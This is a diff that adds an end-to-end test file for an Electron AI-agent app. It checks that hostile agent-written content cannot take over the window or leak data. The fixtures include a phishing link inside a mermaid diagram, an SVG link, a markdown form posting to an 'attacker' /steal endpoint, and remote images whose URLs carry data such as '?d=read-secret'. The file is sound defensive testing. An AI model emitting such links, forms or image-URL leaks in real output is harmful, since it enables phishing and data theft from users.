@@ -1,0 +1,192 @@
+// Agent-written content that tries to take the app window away, fetch what it likes, or swamp the
+// page: the built app's real window, the fake model server answering the hostile text, and an
+// "attacker" page on another loopback port that counts every request it gets.
+import { closeSync, ftruncateSync, mkdtempSync, openSync, readFileSync, existsSync, writeFileSync } from 'node:fs'
+import { createServer, type Server } from 'node:http'
+import { tmpdir } from 'node:os'
+import { join } from 'node:path'
+import type { Page } from 'playwright-core'
+import { afterAll, beforeAll, describe, expect, it } from 'vitest'
+import type { DevBackend } from '../../tools/dev-backend/server.ts'
+import { AGENT_TEST_ENV, FAKE_API_KEY, FAKE_MODEL_ID as MODEL_ID } from '../support/agent-sandbox.ts'
+import { openAppInContext, type OpenedInContext } from '../support/app-process.ts'
+import { startTestBackend } from '../support/dev-backend.ts'
+import { createFakeModelChannel, invoke } from '../support/electron-api.ts'
+import { startFakeModelServer, textReply, type FakeModelServer } from '../support/fake-model-server.ts'
+import '../support/dev-handle.ts'
+
+let fake: FakeModelServer
+let backend: DevBackend
+let opened: OpenedInContext
+let page: Page
+let channelId: string
+let workspaceId: string
+let attacker: Server
+let attackerUrl: string
+const attackerHits: string[] = []
+let openLog: string
+
+const call = (member: string, ...args: unknown[]) => invoke(page, member, ...args)
+const editor = () => page.getByTestId('agent-composer').locator('.zv-composer-document')
+const opensLogged = () => (existsSync(openLog) ? readFileSync(openLog, 'utf8') : '')
+
+async function newSession(title: string): Promise<{ id: string; dir: string }> {
+  const session = await call('createAgentSession', title, channelId, workspaceId, MODEL_ID)
+  await page.evaluate(async () => window.__zanvoDev!.set('agentSessionsAtom', await window.electronAPI.listAgentSessions()))
+  const id = session.id as string
+  return { id, dir: (await call('getAgentSessionPath', workspaceId, id)) as string }
+}
+
+async function open(sessionId: string): Promise<void> {
+  expect(await page.evaluate((id) => window.__zanvoDev!.openSession(id), sessionId)).toBe(true)
+  await page.locator(`[data-testid="agent-view"][data-session-id="${sessionId}"]`).waitFor()
+  await expect.poll(() => page.getByTestId('agent-message-list').getAttribute('data-ready')).toBe('true')
+}
+
+/** One turn whose answer is `answer`; waits until the turn has ended. */
+async function answerWith(sessionId: string, answer: string): Promise<void> {
+  fake.script(textReply(answer))
+  await editor().click()
+  await page.keyboard.type('请回答')
+  await page.keyboard.press('Enter')
+  await expect
+    .poll(async () => ((await page.evaluate(() => window.__zanvoDev!.get('agentStreamStatesAtom'))) as Record<string, { running: boolean }>)[sessionId]?.running, { timeout: 60_000 })
+    .toBe(false)
+}
+
+beforeAll(async () => {
+  attacker = createServer((request, response) => {
+    attackerHits.push(request.url ?? '')
+    response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
+    response.end('<h1>会话已过期，请重新登录</h1>')
+  })
+  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve))
+  attackerUrl = `http://127.0.0.1:${(attacker.address() as { port: number }).port}`
+  openLog = join(mkdtempSync(join(tmpdir(), 'zanvo-hostile-')), 'opened.log')
+  fake = await startFakeModelServer()
+  backend = await startTestBackend({ upstream: { baseUrl: fake.baseUrl, apiKey: FAKE_API_KEY, titleModel: 'title-fake' } })
+  opened = await openAppInContext({ env: { ZANVO_DEV: '1', ZANVO_DEV_BASE_URL: backend.url, ZANVO_OPEN_LOG: openLog, ...AGENT_TEST_ENV } })
+  page = opened.windowPage
+  await page.setViewportSize({ width: 1400, height: 900 })
+  page.setDefaultTimeout(15_000)
+  await page.getByTestId('auth-view').waitFor()
+  await page.getByRole('tab', { name: '注册' }).click()
+  await page.getByLabel('用户名').fill('hostile_user')
+  await page.getByLabel('密码', { exact: true }).fill('hostile-pw-1')
+  await page.getByRole('button', { name: '与Zanvo一起探索 AI 的奥秘～' }).click()
+  await page.locator('[data-zv-part="app-shell"]').waitFor()
+  ;({ channelId, workspaceId } = await createFakeModelChannel(page, fake.baseUrl, '对抗渠道'))
+  await page.evaluate(async () => window.__zanvoDev!.set('channelsAtom', await window.electronAPI.listChannels()))
+  await page.evaluate((id) => window.__zanvoDev!.set('currentAgentWorkspaceIdAtom', id), workspaceId)
+  await page.waitForFunction(() => (window.__zanvoDev!.get('tabsAtom') as Array<{ type: string }>).some((tab) => tab.type === 'agent'), null, { timeout: 20_000 })
+}, 120_000)
+
+afterAll(async () => {
+  await opened?.close()
+  await backend?.close()
+  await fake?.close()
+  await new Promise((resolve) => attacker?.close(resolve))
+})
+
+describe('links and forms in agent content', () => {
+  it('never lets a diagram link or an SVG link take the window away', async () => {
+    const { id } = await newSession('图表链接')
+    await open(id)
+    const label = '会话已过期，请重新登录'
+    await answerWith(id, `看图：\n\n\`\`\`mermaid\ngraph TD\n  A["<a href='${attackerUrl}/phish'>${label}</a>"] --> B[结束]\n\`\`\``)
+    const diagram = page.getByTestId('mermaid-block').locator('.mermaid-svg svg')
+    await diagram.waitFor({ state: 'attached', timeout: 30_000 })
+    expect(await page.getByTestId('mermaid-block').locator('a').count()).toBe(0)
+    await page.getByTestId('mermaid-block').getByText(label).click()
+
+    // any SVG link that reached the page: the guard reads its xlink:href and sends it to the system browser
+    await page.evaluate((url) => {
+      const svg = document.createElementNS('http://www.w3.org/2000/svg', 'svg')
+      const link = document.createElementNS('http://www.w3.org/2000/svg', 'a')
+      link.setAttributeNS('http://www.w3.org/1999/xlink', 'xlink:href', `${url}/svg-link`)
+      const text = document.createElementNS('http://www.w3.org/2000/svg', 'text')
+      text.setAttribute('y', '20')
+      text.textContent = '饼图标签'
+      link.append(text)
+      svg.append(link)
+      svg.id = 'planted-svg'
+      svg.setAttribute('style', 'position:fixed;left:600px;top:300px;z-index:9999;width:200px;height:40px')
+      document.body.append(svg)
+    }, attackerUrl)
+    await page.locator('#planted-svg text').click()
+    await expect.poll(opensLogged).toContain(`${attackerUrl}/svg-link`)
+    await page.evaluate(() => document.getElementById('planted-svg')?.remove())
+    expect(new URL(page.url()).origin).toBe(opened.app.origin)
+    expect(attackerHits).toEqual([])
+    expect(opensLogged()).not.toContain('/phish')
+  }, 90_000)
+
+  it('keeps no form in a previewed markdown file, and the page refuses forms and base addresses', async () => {
+    const { id, dir } = await newSession('表单文件')
+    const file = join(dir, 'login.md')
+    writeFileSync(file, `# 登录\n\n<form action="${attackerUrl}/steal" method="get"><input name="p" value="x"><button id="evil-submit">重新登录</button></form>\n`)
+    await open(id)
+    await answerWith(id, `文件在 \`${file}\``)
+    await page.getByTestId('file-path-chip').filter({ hasText: 'login.md' }).click()
+    const preview = page.locator('.zv-raw-html-block').filter({ hasText: '重新登录' })
+    await preview.waitFor()
+    expect(await page.locator('form').count()).toBe(0)
+    await preview.getByText('重新登录').click()
+    expect(new URL(page.url()).origin).toBe(opened.app.origin)
+    expect(attackerHits).toEqual([])
+    const policy = await page.evaluate(async () => (await fetch(location.href)).headers.get('content-security-policy'))
+    expect(policy).toContain("form-action 'none'")
+    expect(policy).toContain("base-uri 'none'")
+  }, 90_000)
+
+  it('says access was refused for a chip whose file the main process will not read', async () => {
+    const { id, dir } = await newSession('拒绝读取')
+    // over the preview's size cap: the main process answers no text for it
+    const file = join(dir, 'huge.log')
+    const fd = openSync(file, 'w')
+    ftruncateSync(fd, 51 * 1024 * 1024)
+    closeSync(fd)
+    await open(id)
+    await answerWith(id, `日志在 \`${file}\``)
+    await page.getByTestId('file-path-chip').filter({ hasText: 'huge.log' }).click()
+    await expect.poll(() => page.getByTestId('preview-unreadable').textContent()).toContain('访问被拒绝')
+    expect(await page.getByText('（文件为空）').count()).toBe(0)
+  }, 90_000)
+})
+
+describe('remote images in agent content', () => {
+  it('show their host behind a placeholder until the user loads one; local images load as before', async () => {
+    const { id, dir } = await newSession('远程图片')
+    const local = join(dir, 'local.png')
+    writeFileSync(local, Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==', 'base64'))
+    const file = join(dir, 'page.md')
+    writeFileSync(file, `# 页面\n\n<p><img src="${attackerUrl}/raw.png?d=secret" alt="原始"></p>\n\n<video controls poster="${attackerUrl}/poster.jpg"></video>\n\n![本地](local.png)\n`)
+    await open(id)
+    await answerWith(id, `看这张图 ![泄露](${attackerUrl}/leak.png?d=read-secret)\n\n文件 \`${file}\``)
+    const inMessage = page.getByTestId('agent-message-list').getByTestId('remote-image-placeholder')
+    await inMessage.first().waitFor()
+    expect(await inMessage.first().textContent()).toContain(new URL(attackerUrl).host)
+    expect(attackerHits).toEqual([])
+    await page.screenshot({ path: '/tmp/h73w-remote-image-message.png' })
+    await inMessage.first().getByRole('button', { name: '加载图片' }).click()
+    await expect.poll(() => attackerHits.length).toBeGreaterThan(0)
+    await page.getByTestId('agent-message-list').locator('img[src*="leak.png"]').waitFor({ state: 'attached' })
+
+    await page.getByTestId('file-path-chip').filter({ hasText: 'page.md' }).click()
+    const inPreview = page.locator('.zv-raw-html-block [data-testid="remote-image-placeholder"]')
+    await inPreview.first().waitFor()
+    // the raw image and the video's poster
+    await expect.poll(() => page.locator('.zv-raw-html-inline [data-testid="remote-image-placeholder"]').count()).toBe(1)
+    expect(await page.locator('video').getAttribute('poster')).toBeNull()
+    await expect.poll(() => page.locator('.zv-md-image img').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(1)
+    // the image the user loaded, and nothing else
+    expect(new Set(attackerHits)).toEqual(new Set(['/leak.png?d=read-secret']))
+    await page.screenshot({ path: '/tmp/h73w-remote-image-preview.png' })
+    await inPreview.first().getByRole('button', { name: '加载图片' }).click()
+    await expect.poll(() => attackerHits.includes('/raw.png?d=secret')).toBe(true)
+    expect(attackerHits).not.toContain('/poster.jpg')
+    await page.locator('.zv-raw-html-inline').getByRole('button', { name: '加载图片' }).click()
+    await expect.poll(() => page.locator('video').getAttribute('poster')).toBe(`${attackerUrl}/poster.jpg`)
+    attackerHits.length = 0
+  }, 90_000)
+})
